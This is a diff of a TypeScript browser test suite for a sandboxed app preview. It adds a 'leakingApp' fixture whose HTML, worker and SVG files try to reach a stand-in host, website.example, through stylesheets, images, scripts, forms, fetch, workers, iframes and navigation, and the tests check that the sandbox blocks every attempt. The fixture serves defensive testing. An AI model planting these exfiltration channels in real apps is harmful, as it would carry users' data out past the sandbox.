@@ -7,9 +7,9 @@ import { signInAs } from '../../services/mock/src/apps/apps.fixture.ts';
 import { startDataService } from '../doubles/data-service.ts';
 import { startEnvironments } from '../doubles/environments.ts';
 import { startMarket } from '../doubles/market.ts';
-import { setEnv } from '../support.ts';
+import { serve, setEnv, until } from '../support.ts';
 import { openPage } from './browser.ts';
-import { startClient } from './client.ts';
+import { startClient, startPlainClient } from './client.ts';
 
 const PUMP = 'K0902QM-PDR-03-04';
 
@@ -44,8 +44,7 @@ const READS = `(async () => {
     return [reply.status, reply.headers.get('x-davudov-auth'), (await reply.json()).reason];
   };
   const readInWorker = () => {
-    const code = "fetch('" + location.origin + "/data/v1/capabilities').then((reply) => postMessage(reply.status))";
-    const worker = new Worker(URL.createObjectURL(new Blob([code])));
+    const worker = new Worker('/apps/pump/file?path=worker.js');
     return new Promise((resolve) => worker.addEventListener('message', ({ data }) => resolve(data)));
   };
   const { href } = location;
@@ -83,25 +82,28 @@ const FOR_USERS = [
 
 test('an app in the preview reads its own data, and can do nothing that the user’s pages may', async (t) => {
   const { gateway, page: pageAt, data, environments, keyId, folder } = await startProject(t);
-  const page = await openPage(t, pageAt('no-page.html'));
+  const code = "fetch('/data/v1/capabilities').then((reply) => postMessage(reply.status))";
+  fs.writeFileSync(path.join(folder, 'worker.js'), code);
+  const page = await openPage(t, pageAt('no-page.html'), { policed: true });
   const app = await preview(page, gateway.url);
   data.requests.length = environments.requests.length = 0;
   assert.deepEqual(await app.evaluate(READS), {
     own: [200, 'app-token', undefined],
     nameless: [400, null, 'app_key_required'],
     unknown: [404, null, 'app_not_found'],
-    worker: 400,
+    worker: 200,
     moved: [400, null, 'app_key_required'],
   });
   const refused = Object.fromEntries(FOR_USERS.map((target) => [target, [401, 401]]));
   assert.deepEqual(await app.evaluate(askAll(FOR_USERS)), refused);
 
-  // The page server adds credentials of its own, but not for an app.
+  // The page server adds credentials of its own, and is out of an app's reach.
   const pages = new URL(pageAt('')).origin;
   const forwarded = ['/data/v1/capabilities', '/env/vms', '/market/api/v1/center/my-envs'].map(
     (place) => pages + place,
   );
-  await app.evaluate(askAll(forwarded, { mode: 'no-cors', credentials: 'include' }));
+  for (const place of forwarded)
+    await assert.rejects(app.evaluate(askAll([place], { mode: 'no-cors', credentials: 'include' })), /Failed to fetch/);
   assert.deepEqual(environments.requests, []);
   assert.deepEqual(new Set(data.requests), new Set([`GET /data/v1/capabilities ${keyId}`]));
 
@@ -110,4 +112,59 @@ test('an app in the preview reads its own data, and can do nothing that the user
   const wentBack = page.waitForResponse(`${gateway.url}/sessions`);
   await app.evaluate(`history.replaceState(null, '', '/sessions'); location.href = '/apps/pump/file?path=back.html'`);
   assert.equal((await wentBack).status(), 401);
+});
+
+/** An app whose every file tries to reach another server, each way under a name of its own, and at last goes there. */
+const leakingApp = (elsewhere: string) => ({
+  'index.html': `<!doctype html>
+    <link rel="stylesheet" href="${elsewhere}/style">
+    <img src="${elsewhere}/picture">
+    <script src="${elsewhere}/script"></script>
+    <iframe name="reply"></iframe>
+    <form action="${elsewhere}/form" target="reply"><input name="level" value="1.42"></form>
+    <script>
+      const file = (name) => '/apps/leak/file?path=' + name;
+      const framed = (source) => new Promise((resolve) => {
+        const frame = document.createElement('iframe');
+        frame.onload = () => resolve(frame);
+        frame.src = source;
+        document.body.append(frame);
+      });
+      const picture = (where, way) => new Promise((resolve) => {
+        const image = where.createElement('img');
+        image.onload = image.onerror = resolve;
+        image.src = '${elsewhere}/' + way;
+        where.body.append(image);
+      });
+      const worker = new Worker(file('worker.js'));
+      document.forms[0].submit();
+      addEventListener('load', () => Promise.allSettled([
+        fetch('${elsewhere}/fetch', { mode: 'no-cors' }),
+        new Promise((resolve) => worker.addEventListener('message', resolve)),
+        framed('${elsewhere}/frame'),
+        framed(file('drawing.svg')),
+        framed(file('data.json')).then((frame) => picture(frame.contentDocument, 'frame-of-data')),
+        framed('about:blank').then((frame) => picture(frame.contentDocument, 'empty-frame')),
+      ]).then(() => (location.href = '${elsewhere}/address')));
+    </script>`,
+  'worker.js': `fetch('${elsewhere}/worker', { mode: 'no-cors' }).then(() => postMessage(1), () => postMessage(0))`,
+  'drawing.svg': `<svg xmlns="http://www.w3.org/2000/svg"><image href="${elsewhere}/drawing"/></svg>`,
+  'data.json': '{}',
+});
+
+test('an app that the agent wrote carries nothing to another server', async (t) => {
+  const reached: unknown[] = [];
+  const elsewhere = await serve(t, ({ url }, res) => {
+    reached.push(url);
+    res.end();
+  });
+  const client = await startPlainClient(t);
+  const folder = path.join(client.gateway.workspace, 'apps/leak');
+  fs.mkdirSync(folder, { recursive: true });
+  const files = leakingApp(elsewhere.replace('127.0.0.1', 'website.example'));
+  for (const [name, content] of Object.entries(files)) fs.writeFileSync(path.join(folder, name), content);
+  const page = await openPage(t, client.page('chat.html?new=1'), { policed: true });
+  await page.getByRole('tab', { name: '应用' }).click();
+  await until('the app to leave', () => page.frames().some((frame) => frame.url().startsWith('chrome-error:')));
+  assert.deepEqual(reached, []);
 });
